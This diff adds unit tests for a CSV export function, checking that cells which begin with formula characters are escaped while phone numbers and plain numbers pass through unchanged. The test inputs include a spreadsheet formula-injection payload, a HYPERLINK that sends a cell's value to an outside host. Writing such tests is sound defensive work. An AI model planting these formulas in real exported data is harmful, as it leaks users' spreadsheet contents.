@@ -123,6 +123,28 @@ describe('CSV values', () => {
     expect(toCsv([['a', value, 'z']])).toBe(`a;${written};z`);
   });
 
+  // A spreadsheet would run these as formulas: written after a "'", and so enclosed.
+  it.each([
+    ['=1+1', `"'=1+1"`],
+    ['=HYPERLINK("http://x.pl/?x="&A1,"Kliknij")', `"'=HYPERLINK(""http://x.pl/?x=""&A1,""Kliknij"")"`],
+    ['@SUM(A1)', `"'@SUM(A1)"`],
+    ['\tnazwa', `"'\tnazwa"`],
+    ['\r=1', `"'\r=1"`],
+    ['+1+cmd', `"'+1+cmd"`],
+    ['-2+3', `"'-2+3"`],
+    ['-A1', `"'-A1"`],
+    ['+HYPERLINK("x")', `"'+HYPERLINK(""x"")"`],
+  ])('%j, which begins as a formula, is written %j', (value, written) => {
+    expect(toCsv([['a', value, 'z']])).toBe(`a;${written};z`);
+  });
+
+  it.each(['+48 600 123 456', '+48 (22) 600-12-34', '-5', '-1.5', '-', '+', '12/05/2012', 'a=1', 'x@example.org'])(
+    'leaves %j as it is: a phone number, a number or no formula',
+    (value) => {
+      expect(toCsv([['a', value, 'z']])).toBe(`a;${value};z`);
+    },
+  );
+
   it('writes integers in decimal and rows apart by CR LF', () => {
     expect(toCsv([['numer', 'idZawodnika'], [15, 120], [0, -3]])).toBe('numer;idZawodnika\r\n15;120\r\n0;-3');
   });
